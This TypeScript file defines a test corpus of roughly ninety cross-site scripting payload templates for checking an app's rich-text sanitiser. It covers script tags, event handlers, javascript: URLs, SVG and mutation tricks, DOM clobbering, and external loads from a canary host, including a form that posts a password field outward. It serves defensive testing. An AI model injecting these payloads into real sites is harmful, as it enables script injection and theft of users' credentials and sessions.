// Markup a hostile or broken server could put in any rich text the app shows. Each entry is
// built for its own canary: `js` is script that reports the entry when it runs (no spaces or
// quotes, so it fits any attribute), `url` an address on a host outside the app.

export interface XssEntry {
  /**
   * A label for the family of markup, such as `script`, `handler` or `mxss`. Many entries share
   * one, so it cannot identify an entry by itself; a report needs the index or the markup as well.
   */
  readonly kind: string;
  /**
   * Builds the markup for one canary by inserting both arguments as they are, with no escaping.
   * Besides spaces and quotes, `js` must not contain `>`, which would end an unquoted attribute's
   * tag early. With `js` as `top.hit(3)`, a typical handler entry becomes `<img src=x
   * onerror=top.hit(3)>`. One unicode entry removes a leading `top.` and writes it again as
   * character references, so it yields the same call only if `js` starts that way. `url` is
   * followed directly by paths such as `/s.png`, so it should have no trailing slash.
   */
  readonly html: (js: string, url: string) => string;
}

export const XSS_CORPUS: readonly XssEntry[] = [
  // Script elements
  { kind: 'script', html: (js) => `<script>${js}</script>` },
  { kind: 'script', html: (js) => `<ScRiPt>${js}</sCrIpT>` },
  { kind: 'script', html: (_, url) => `<script src="${url}/s.js"></script>` },
  { kind: 'script', html: (js) => `<<script>script>${js}<</script>/script>` },
  { kind: 'script', html: (js) => `<script/x>${js}</script>` },
  { kind: 'script', html: (js) => `<script type="module">${js}</script>` },
  { kind: 'script', html: (js) => `<scr<script>ipt>${js}</scr</script>ipt>` },
  // Event handlers
  { kind: 'handler', html: (js) => `<img src=x onerror=${js}>` },
  { kind: 'handler', html: (js) => `<img/src="x"/onerror="${js}">` },
  { kind: 'handler', html: (js) => `<svg onload=${js}>` },
  { kind: 'handler', html: (js) => `<body onload=${js}>` },
  { kind: 'handler', html: (js) => `<b onmouseover=${js} onclick=${js}>点我</b>` },
  { kind: 'handler', html: (js) => `<details open ontoggle=${js}>` },
  { kind: 'handler', html: (js) => `<input autofocus onfocus=${js}>` },
  { kind: 'handler', html: (js) => `<video><source onerror=${js}></video>` },
  { kind: 'handler', html: (js) => `<marquee onstart=${js}>走</marquee>` },
  { kind: 'handler', html: (js) => `<span style="animation:spin 1s" onanimationstart=${js}>转</span>` },
  { kind: 'handler', html: (js) => `<p tabindex=1 autofocus onfocusin=${js}>焦点</p>` },
  { kind: 'handler', html: (js) => `<img src=x onerror\t=\n${js}>` },
  // javascript: and data: URLs
  { kind: 'url', html: (js) => `<a href="javascript:${js}">链接</a>` },
  { kind: 'url', html: (js) => `<a href=" &#14;javascript:${js}">链接</a>` },
  { kind: 'url', html: (js) => `<a href="JaVaScRiPt:${js}">链接</a>` },
  { kind: 'url', html: (js) => `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${js}">实体</a>` },
  { kind: 'url', html: (js) => `<a href="java&#x09;script:${js}">制表</a>` },
  { kind: 'url', html: (js) => `<iframe src="javascript:${js}"></iframe>` },
  { kind: 'url', html: (js) => `<a href="data:text/html,<script>${js}</script>">数据</a>` },
  { kind: 'url', html: (js) => `<object data="javascript:${js}"></object>` },
  { kind: 'url', html: (js) => `<embed src="javascript:${js}">` },
  // SVG
  { kind: 'svg', html: (js) => `<svg><script>${js}</script></svg>` },
  { kind: 'svg', html: (js) => `<svg><a xlink:href="javascript:${js}"><text y=20>矢量</text></a></svg>` },
  { kind: 'svg', html: (js) => `<svg><animate onbegin=${js} attributeName=x dur=1s>` },
  { kind: 'svg', html: (js) => `<svg><set attributeName=onmouseover to=${js} /></svg>` },
  { kind: 'svg', html: (js) => `<svg><foreignObject><img src=x onerror=${js}></foreignObject></svg>` },
  { kind: 'svg', html: (_, url) => `<svg><image href="${url}/s.png"/><use href="${url}/u.svg#a"/></svg>` },
  { kind: 'svg', html: (js) => `<svg><style><img src=x onerror=${js}></style></svg>` },
  // CSS
  { kind: 'css', html: (_, url) => `<span style="background:url(${url}/b.png)">背景</span>` },
  { kind: 'css', html: (_, url) => `<style>@import "${url}/i.css";</style>` },
  { kind: 'css', html: (_, url) => `<style>body{background:url(${url}/b.png)}</style>` },
  { kind: 'css', html: (_, url) => `<link rel=stylesheet href="${url}/l.css">` },
  { kind: 'css', html: () => `<p style="position:fixed;inset:0;z-index:99999;background:red">盖住屏幕</p>` },
  { kind: 'css', html: (_, url) => `<span style="font-family:x;src:url(${url}/f.woff)">字体</span>` },
  // Mutation tricks: markup that changes meaning when parsed again
  { kind: 'mxss', html: (js) => `<noscript><p title="</noscript><img src=x onerror=${js}>"></noscript>` },
  { kind: 'mxss', html: (js) => `<math><mtext><table><mglyph><style><img src=x onerror=${js}>` },
  { kind: 'mxss', html: (js) => `<svg></p><style><a id="</style><img src=1 onerror=${js}>">` },
  { kind: 'mxss', html: (js) => `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=${js}>` },
  { kind: 'mxss', html: (js) => `<math><mi><table><mi><mglyph><svg><mtext><style><img src=x onerror=${js}>` },
  { kind: 'mxss', html: (js) => `<listing>&lt;img src=x onerror=${js}&gt;</listing>` },
  { kind: 'mxss', html: (js) => `<xmp><img src=x onerror=${js}></xmp>` },
  { kind: 'mxss', html: (js) => `<textarea></textarea><img src=x onerror=${js}>` },
  { kind: 'mxss', html: (js) => `<title><img src=x onerror=${js}></title>` },
  { kind: 'mxss', html: (js) => `<!--><img src=x onerror=${js}>-->` },
  { kind: 'mxss', html: (js) => `<![CDATA[><img src=x onerror=${js}>]]>` },
  { kind: 'mxss', html: (js) => `<?xml ><img src=x onerror=${js}>?>` },
  // Namespace confusion
  { kind: 'namespace', html: (js) => `<svg><p><style><img src=x onerror=${js}></style></p></svg>` },
  { kind: 'namespace', html: (js) => `<math><style><img src=x onerror=${js}></style></math>` },
  { kind: 'namespace', html: (js) => `<svg><annotation-xml encoding="text/html"><img src=x onerror=${js}></annotation-xml></svg>` },
  { kind: 'namespace', html: (js) => `<math><annotation-xml encoding="text/html"><style><img src=x onerror=${js}></style></annotation-xml></math>` },
  // DOM clobbering: names and ids that shadow the page's globals
  { kind: 'clobber', html: () => `<img name="cookie"><form id="__x"></form><a id="__x" name="__x">挡</a>` },
  { kind: 'clobber', html: () => `<form name="app"><input name="innerHTML"></form><img id="splash"><div id="layer">层</div>` },
  { kind: 'clobber', html: () => `<a id="defaultView" href="x">x</a><embed name="body"><object id="location"></object>` },
  // Frames and documents inside
  { kind: 'srcdoc', html: (js) => `<iframe srcdoc="<script>${js}</script>"></iframe>` },
  { kind: 'srcdoc', html: (js) => `<iframe srcdoc="&lt;img src=x onerror=${js}&gt;"></iframe>` },
  { kind: 'srcdoc', html: (js) => `<iframe src="data:text/html,<script>${js}</script>"></iframe>` },
  // Page-wide elements
  { kind: 'meta', html: (_, url) => `<meta http-equiv="refresh" content="0;url=${url}/r">` },
  { kind: 'meta', html: (js) => `<meta http-equiv="refresh" content="0;url=javascript:${js}">` },
  { kind: 'meta', html: () => `<meta http-equiv="Content-Security-Policy" content="script-src *">` },
  { kind: 'base', html: (_, url) => `<base href="${url}/">` },
  { kind: 'base', html: (js) => `<base href="javascript:${js}//">` },
  // Forms
  { kind: 'form', html: (_, url) => `<form action="${url}/f"><input name=pw value=1><button>提交</button></form>` },
  { kind: 'form', html: (js) => `<form><button formaction="javascript:${js}">提交</button></form>` },
  { kind: 'form', html: (js) => `<isindex type=image src=1 onerror=${js}>` },
  { kind: 'form', html: (_, url) => `<input type=image src="${url}/i.png">` },
  // Templates and noscript
  { kind: 'template', html: (js) => `<template><img src=x onerror=${js}></template>` },
  { kind: 'template', html: (js) => `<template><script>${js}</script></template>后` },
  { kind: 'template', html: (js) => `<div><template shadowrootmode="open"><img src=x onerror=${js}></template></div>` },
  { kind: 'noscript', html: (js) => `<noscript><img src=x onerror=${js}></noscript>` },
  { kind: 'noscript', html: (js) => `<noscript></noscript><img src=x onerror=${js}></noscript>` },
  { kind: 'noscript', html: (js) => `<noembed><img src=x onerror=${js}></noembed><noframes><img src=x onerror=${js}></noframes>` },
  // Unicode and entities
  { kind: 'unicode', html: (js) => `＜script＞${js}＜/script＞` },
  { kind: 'unicode', html: (js) => `&lt;script&gt;${js}&lt;/script&gt;` },
  { kind: 'unicode', html: (js) => `&#60;img src=x onerror=${js}&#62;` },
  { kind: 'unicode', html: (js) => `<img src=x o\u200bnerror=${js}>` },
  { kind: 'unicode', html: (js) => `<a href="java\u0000script:${js}">空字符</a>` },
  { kind: 'unicode', html: (js) => `<a href="\u2028javascript:${js}">行分隔</a>` },
  { kind: 'unicode', html: (js) => `\u202e<img src=x onerror=${js}>\u202c反向` },
  { kind: 'unicode', html: (js) => `<img src=x one\u0000rror=${js}>` },
  { kind: 'unicode', html: (js) => `\ud800<img src=x onerror=${js}>\udfff` },
  { kind: 'unicode', html: (js) => `<img src=x onerror="&#x74;&#x6f;&#x70;.${js.replace(/^top\./, '')}">` },
  // Broken markup
  { kind: 'broken', html: (js) => `<img src=x onerror=${js}` },
  { kind: 'broken', html: (js) => `<b>未闭合<i>斜<p>段<img src=x onerror=${js} ` },
  { kind: 'broken', html: () => `</p></div></section></body></html><p>逃出`},
  { kind: 'broken', html: (js) => `<a href="javascript:${js}"<b>链接</b>` },
];
